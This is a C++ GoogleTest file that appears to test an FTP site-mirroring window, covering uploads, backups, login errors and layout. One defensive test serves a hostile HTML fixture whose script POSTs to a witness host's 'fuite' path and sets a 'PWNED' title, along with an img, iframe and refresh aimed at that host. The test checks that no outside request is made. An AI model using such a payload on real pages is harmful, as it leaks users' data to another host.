// Mirror runs through the window against a real pyftpdlib server.
#include "tests/support/Ecran.h"
#include "tests/support/EcranPage.h"
#include "tests/support/ServeurTemoin.h"
#include "tests/support/TestSupport.h"
#include "tests/web/PairFTP.h"
#include "core/Disque.h"
#include "core/modele/ClassApplication.h"
#include "core/modele/ClassTable.h"
#include "platform/Twips.h"
#include "platform/navigateur/Navigateur.h"
#include "web/transfert/frmTransfertInternet.h"

#include <QCheckBox>
#include <QDate>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QListWidget>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QPushButton>
#include <QTcpServer>
#include <QTimer>
#include <QTest>
#include <gtest/gtest.h>

namespace {

using FichiersFTP::Ecrit;
using FichiersFTP::Lit;

class TransfertInternet : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(pair.Erreur().isEmpty()) << pair.Erreur().toStdString();
        Repondeur().Vide();
        ancienne = G_frmMain().G_Application;
        ancien_dossier = G_frmMain().G_AppPath;
        G_frmMain().G_AppPath = appli_dossier.Programme();
        appli = std::make_shared<ClassApplication>();
        appli->HostNameFTP = "127.0.0.1";
        appli->PortFTP = pair.Port();
        appli->UserIdFTP = "essai";
        appli->PassWordFTP = "secret123";
        appli->RepertoireFTP = "www";
        appli->ListeSsDossiersPasTransferer.Add("prive");
        G_frmMain().G_Application = appli;
        site = appli_dossier.Local() + "/SiteInternet";
        for (const char* f : {"index.htm", "prive/secret.htm", "images/logo.gif", "pages/a.htm", "pages/b.htm"})
            Ecrit(site + "/" + f, QByteArray("contenu ") + f);
    }
    void TearDown() override {
        G_frmMain().G_Application = ancienne;
        G_frmMain().G_AppPath = ancien_dossier;
    }
    // One run of the window in mode "NORMAL"; returns the messages shown.
    QStringList Run(const std::function<void(frmTransfertInternet&)>& avant = {}) {
        Repondeur().Vide();
        frmTransfertInternet f;
        f.Initialisation("SiteInternet", "NORMAL");
        f.DetailsFichiers->setChecked(true);
        if (avant) avant(f);
        QTimer::singleShot(0, &f, [&] {
            Ecran::Clique(f.Transferer);
            QTimer* attente = new QTimer(&f);
            QObject::connect(attente, &QTimer::timeout, &f, [&] {
                if (f.isVisible() && f.Quitter->isEnabled() && !f.Session.Internet.StillExecuting())
                    Ecran::Clique(f.Quitter);
            });
            attente->start(50);
        });
        QTimer::singleShot(DelaiAttente, &f, [&] { f.accept(); });
        f.exec();
        journal.clear();
        for (int i = 0; i < f.ListCmdesExecute->count(); ++i) journal << f.ListCmdesExecute->item(i)->text();
        return Repondeur().Textes();
    }
    QString Distant(const QString& r) const { return pair.Racine() + "/www/" + r; }
    // What ends every message of a run that logged in: this server offers no TLS.
    QString Clair() const {
        return "\r\n\r\nLe serveur FTP 127.0.0.1:" + pair.Port() +
               QString::fromUtf8(" ne propose pas de connexion chiffrée (TLS) : l'identifiant et le mot de passe ont été "
                                 "envoyés en clair.");
    }

    PairFTP pair;
    DossierTemporaire appli_dossier;
    QString site;
    std::shared_ptr<ClassApplication> appli, ancienne;
    QString ancien_dossier;
    QStringList journal;
};

const QString Succes = QString::fromUtf8("Le transfert s'est terminé avec succès !!");
const QString Rien = QString::fromUtf8("Il n'y a rien à transférer !!");

TEST_F(TransfertInternet, SendsTheSiteThenOnlyWhatChanged) {
    EXPECT_EQ(Run(), QStringList{Succes + Clair()});
    for (const char* f : {"index.htm", "images/logo.gif", "pages/a.htm", "pages/b.htm"})
        EXPECT_EQ(Lit(Distant(f)), QByteArray("contenu ") + f) << f;
    EXPECT_FALSE(QFile::exists(Distant("prive/secret.htm")));
    // The mirror keeps the source's times: the next run finds nothing to send, a base
    // folder aside (its MKDIR and CD are never pruned), and says so after connecting.
    EXPECT_TRUE(Disque::EstFichier(appli_dossier.Programme() + "\\SiteInternet_INTERNET\\pages\\a.htm"));
    appli->RepertoireFTP.clear();
    EXPECT_EQ(Run(), QStringList{Rien});
    // One edited file goes alone, even with its old size and a time close to its copy's.
    Ecrit(site + "/pages/b.htm", "CONTENU pages/b.htm");
    const QString b = appli_dossier.Programme() + "\\SiteInternet\\pages\\b.htm";
    Disque::FixeDateModification(b, Disque::DateModification(b).addSecs(1));
    EXPECT_EQ(Run(), QStringList{Succes + Clair()});
    // The file, after the login's line: this server offers no TLS.
    EXPECT_EQ(journal.size(), 2);
    EXPECT_TRUE(journal.value(0).startsWith("\\pages\\b.htm: ")) << journal.join('|').toStdString();
    EXPECT_TRUE(journal.value(1).startsWith("Le serveur FTP 127.0.0.1:")) << journal.join('|').toStdString();
    EXPECT_EQ(Lit(pair.Racine() + "/pages/b.htm"), "CONTENU pages/b.htm");
}

// The page to run after a transfer, whose server answers with a page that calls another
// host (a script, a picture, a frame, a refresh): the page shows, and nothing but its own
// server is asked.
TEST_F(TransfertInternet, ThePageAfterTheTransferReachesNoOtherHost) {
    ServeurTemoin temoin;
    ASSERT_TRUE(temoin.Erreur().isEmpty()) << temoin.Erreur().toStdString();
    const QString a = temoin.Adresse();
    QTemporaryDir racine;
    Ecrit(racine.path() + "/maj.htm",
          ("<html><head><title>Mise a jour faite</title><meta http-equiv='refresh' content='0;url=" + a +
           "suite.htm'></head><body><script>fetch('" + a + "fuite',{method:'POST',mode:'no-cors',body:'x'});"
           "document.title='PWNED';</script><img src='" + a + "image.png'><iframe src='" + a +
           "cadre.htm'></iframe><img src='logo.png'></body></html>")
              .toUtf8());
    QProcess serveur;
    serveur.setProcessChannelMode(QProcess::MergedChannels);
    serveur.start("/usr/bin/python3", {"-u", "-m", "http.server", "--bind", "127.0.0.1", "--directory", racine.path(), "0"});
    ASSERT_TRUE(serveur.waitForStarted(10000)) << "python3 is missing (package python3)";
    QString sortie;
    static const QRegularExpression port("port (\\d+)");
    for (int i = 0; i < 200 && !port.match(sortie).hasMatch(); ++i) {
        serveur.waitForReadyRead(100);
        sortie += QString::fromLatin1(serveur.readAll());
    }
    ASSERT_TRUE(port.match(sortie).hasMatch()) << sortie.toStdString();
    const QString page = "http://127.0.0.1:" + port.match(sortie).captured(1) + "/maj.htm";
    appli->PathPhpApresTransfert = page;
    QString titre;
    bool montree = false, liste_cachee = false;
    {
        frmTransfertInternet f;
        f.Initialisation("SiteInternet", "NORMAL");
        EXPECT_TRUE(f.CheckMajBD->isChecked());
        QTimer::singleShot(0, &f, [&] {
            // In the window's first layout, the logs hidden: the page gets a room of its own,
            // "Quitter" stays clear of it.
            Ecran::Clique(f.Transferer);
            // Once the page has loaded and answered after whatever it was doing, "Quitter".
            QTimer* attente = new QTimer(&f);
            QObject::connect(attente, &QTimer::timeout, &f, [&, attente] {
                if (!f.WebBrowser1 || f.WebBrowser1->Titre().isEmpty() || f.WebBrowser1->Titre().startsWith("127.0.0.1") ||
                    !f.Quitter->isEnabled() || f.Session.Internet.StillExecuting())
                    return;
                attente->stop();
                montree = f.WebBrowser1->isVisible();
                liste_cachee = !f.ListCmdesExecute->isVisible();
                titre = Ecran::EvaluePage(*f.WebBrowser1->Vue(), "document.title").value_or(QVariant()).toString();
                Ecran::Clique(f.Quitter);
            });
            attente->start(50);
        });
        QTimer::singleShot(DelaiAttente, &f, [&] { f.accept(); });
        f.exec();
    }
    EXPECT_TRUE(liste_cachee);
    EXPECT_TRUE(montree);
    EXPECT_EQ(titre, "Mise a jour faite");
    EXPECT_EQ(temoin.Requetes(), QStringList());
    serveur.waitForReadyRead(300);
    sortie += QString::fromLatin1(serveur.readAll());
    EXPECT_TRUE(sortie.contains("\"GET /maj.htm")) << sortie.toStdString();
    serveur.kill();
    serveur.waitForFinished(5000);
}

TEST_F(TransfertInternet, AFolderTheServerRefusesSendsNothingElsewhere) {
    // A file where the folder should be: its MKDIR and CD fail.
    Ecrit(pair.Racine() + "/www/pages", "un fichier");
    const QStringList m = Run();
    ASSERT_EQ(m.size(), 1);
    EXPECT_EQ(m.at(0), QString::fromUtf8("Le transfert s'est terminé avec 2 fichier(s) non transféré(s) !!") + Clair());
    EXPECT_FALSE(QFile::exists(Distant("a.htm")));
    EXPECT_FALSE(QFile::exists(Distant("b.htm")));
    EXPECT_EQ(Lit(Distant("images/logo.gif")), "contenu images/logo.gif");
    // Not mirrored: they go again next time.
    EXPECT_FALSE(Disque::EstFichier(appli_dossier.Programme() + "\\SiteInternet_INTERNET\\pages\\a.htm"));
}

TEST_F(TransfertInternet, AStopEndsAfterTheCurrentUpload) {
    const QStringList m = Run([](frmTransfertInternet& f) {
        QObject::connect(&f.Session.Internet, &InternetFTP::StateChanged, &f, [&f](short e) {
            if (e == 5 && f.Session.CommandeEnCours.startsWith("PUT")) Ecran::Clique(f.Annuler);
        });
    });
    EXPECT_EQ(m, QStringList{QString::fromUtf8("Le transfert a été annulé !") + Clair()});
    // The upload in progress completed and was mirrored; nothing after it was sent.
    EXPECT_EQ(Lit(Distant("index.htm")), "contenu index.htm");
    EXPECT_TRUE(Disque::EstFichier(appli_dossier.Programme() + "\\SiteInternet_INTERNET\\index.htm"));
    EXPECT_FALSE(QFile::exists(Distant("images/logo.gif")));
}

// The attachments start by themselves under their remote folder and the window closes at
// the end, saying only how many files could not go.
TEST_F(TransfertInternet, AttachmentsGoByThemselvesAndCloseTheWindow) {
    appli->DossierPJ = "pieces";
    const auto pj = [&] {
        Repondeur().Vide();
        frmTransfertInternet f;
        f.Initialisation("SiteInternet", "PJ");
        QTimer::singleShot(DelaiAttente, &f, [&] { f.done(0); });
        EXPECT_EQ(f.exec(), int(QDialog::Accepted));
        return Repondeur().Textes();
    };
    // A file where a folder should be: the uploads of that visit cannot land.
    Ecrit(Distant("pieces/pages"), "un fichier");
    EXPECT_EQ(pj(), QStringList{QString::fromUtf8("2 fichier(s) n'ont pas pu être transférés !!") + Clair()});
    EXPECT_EQ(Lit(Distant("pieces/index.htm")), "contenu index.htm");
    EXPECT_EQ(Lit(Distant("pieces/images/logo.gif")), "contenu images/logo.gif");
    EXPECT_FALSE(QFile::exists(Distant("pieces/prive/secret.htm")));
    QFile::remove(Distant("pieces/pages"));
    EXPECT_EQ(pj(), QStringList{});
    EXPECT_EQ(Lit(Distant("pieces/pages/a.htm")), "contenu pages/a.htm");
    EXPECT_EQ(Lit(Distant("pieces/pages/b.htm")), "contenu pages/b.htm");
}

// A login refused or a server down: a failed run in French, nothing sent, the mirror empty.
TEST_F(TransfertInternet, ARefusedLoginOrAServerDownSendsNothing) {
    QTcpServer libre;
    ASSERT_TRUE(libre.listen(QHostAddress::LocalHost));
    const QString ferme = QString::number(libre.serverPort());
    libre.close();
    // A refused login went in plain text all the same; a server down heard none.
    const struct {
        QString port, password, reponse, fin;
    } cas[] = {
        {pair.Port(), "faux", QString::fromUtf8("530:Utilisateur ou mot de passe refusé par le serveur FTP"), Clair()},
        {ferme, "secret123", "0:Connexion au serveur FTP impossible (code 7)", ""},
    };
    for (const auto& c : cas) {
        appli->PortFTP = c.port;
        appli->PassWordFTP = c.password;
        EXPECT_EQ(Run(), QStringList{QString::fromUtf8("Le transfert s'est terminé avec 4 fichier(s) non transféré(s) !!") +
                                     c.fin});
        EXPECT_TRUE(journal.contains(c.reponse)) << journal.join('|').toStdString();
        EXPECT_FALSE(journal.join('|').contains("faux"));
        EXPECT_TRUE(QDir(pair.Racine()).isEmpty()) << c.reponse.toStdString();
        EXPECT_TRUE(QDir(appli_dossier.Local() + "/SiteInternet_INTERNET").entryList(QDir::Files).isEmpty());
        EXPECT_FALSE(QFile::exists(appli_dossier.Local() + "/SiteInternet_INTERNET/pages/a.htm"));
    }
}

TEST_F(TransfertInternet, MissingLoginIsRefusedBeforeAnything) {
    appli->PassWordFTP.clear();
    EXPECT_EQ(Run(), QStringList{"PassWord FTP absent !!"});
    EXPECT_FALSE(QDir(pair.Racine() + "/www").exists());
    const struct {
        QString ClassApplication::*champ;
        const char* message;
    } cas[] = {{&ClassApplication::HostNameFTP, "HostName FTP absent !!"}, {&ClassApplication::UserIdFTP, "User FTP absent !!"}};
    for (const auto& c : cas) {
        appli->HostNameFTP = "127.0.0.1";
        appli->UserIdFTP = "essai";
        appli->PassWordFTP = "secret123";
        (*appli).*c.champ = QString();
        EXPECT_EQ(Run(), QStringList{c.message});
        EXPECT_FALSE(QDir(pair.Racine() + "/www").exists()) << c.message;
        EXPECT_FALSE(QDir(appli_dossier.Local() + "/SiteInternet_INTERNET").exists()) << c.message;
    }
}

TEST(TransfertInternetFenetre, TheLogsSetTheWindowsHeight) {
    struct Cas {
        bool communication, fichiers;
        int hauteur, quitter;
    };
    for (const Cas& c : {Cas{true, true, 9750, 8775}, Cas{false, true, 7835, 6860}, Cas{true, false, 7835, 6860},
                         Cas{false, false, 5920, 4945}}) {
        frmTransfertInternet f;
        f.DetailsCommunication->setChecked(c.communication);
        f.DetailsFichiers->setChecked(c.fichiers);
        f.Layout();
        EXPECT_EQ(f.height(), Twips::VersPixels(c.hauteur)) << c.hauteur;
        EXPECT_EQ(f.Quitter->y(), Twips::VersPixels(c.quitter)) << c.hauteur;
        EXPECT_EQ(f.ListMessages->isVisibleTo(&f), c.communication);
        EXPECT_EQ(f.ListCmdesExecute->isVisibleTo(&f), c.fichiers);
        // At each of its heights, the smallest with both logs hidden, it shows its captions
        // whole and its controls apart.
        f.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&f, DelaiAttente));
        EXPECT_TRUE(Ecran::Defauts(f).isEmpty()) << c.hauteur << '\n' << Ecran::Defauts(f).join('\n').toStdString();
    }
}

// The online backup starts by itself, sends the data files with the date suffix and
// records its date only when nothing failed.
TEST_F(TransfertInternet, ABackupRecordsItsDateOnlyWhenComplete) {
    const QString app = appli_dossier.Local();
    Ecrit(app + "/ParamInt.dat", "p");
    Ecrit(app + "/nofileinstance", "n");
    Ecrit(app + "/Clients/clients.txt", "c");
    auto clients = std::make_shared<ClassTable>();
    clients->dossier = "Clients";
    G_frmMain().G_ListeTables.Add(clients, "Clients");
    appli->Archivage_HostFTP = "127.0.0.1:" + pair.Port();
    appli->Archivage_UserFTP = "essai";
    appli->Archivage_PassFTP = "secret123";
    appli->Archivage_Dossier = "poste1";
    appli->Archivage_Date = "240131";
    appli->DateDerniereSauvegarde = "01/01/24";
    const auto sauvegarde = [&] {
        Repondeur().Vide();
        frmTransfertInternet f;
        f.Initialisation(appli_dossier.Programme(), "SAUVEGARDE");
        QTimer::singleShot(DelaiAttente, &f, [&] { f.done(0); });
        f.exec();
        return Repondeur().Textes();
    };
    // A file where the table's folder should be: its upload cannot land.
    Ecrit(pair.Racine() + "/poste1/Clients", "x");
    const QStringList echec = sauvegarde();
    ASSERT_EQ(echec.size(), 1);
    EXPECT_TRUE(echec.at(0).startsWith(QString::fromUtf8("La sauvegarde est incomplète : 1 fichier(s)")))
        << echec.at(0).toStdString();
    EXPECT_TRUE(echec.at(0).endsWith(Clair())) << echec.at(0).toStdString();
    EXPECT_EQ(appli->DateDerniereSauvegarde, "01/01/24");
    QFile::remove(pair.Racine() + "/poste1/Clients");
    EXPECT_EQ(sauvegarde(), QStringList{QString::fromUtf8("La sauvegarde s'est terminée avec succès !!") + Clair()});
    EXPECT_EQ(appli->DateDerniereSauvegarde, QDate::currentDate().toString("dd/MM/yy"));
    EXPECT_EQ(Lit(pair.Racine() + "/poste1/Clients/clients.txt.240131"), "c");
    EXPECT_EQ(Lit(pair.Racine() + "/poste1/ParamInt.dat.240131"), "p");
    EXPECT_TRUE(Lit(pair.Racine() + "/poste1/Saves/save.dat.240131").startsWith("DATE\t31/01/24\r\nUTILISATEUR\t"));
    G_frmMain().G_ListeTables.Clear();
}

} // namespace
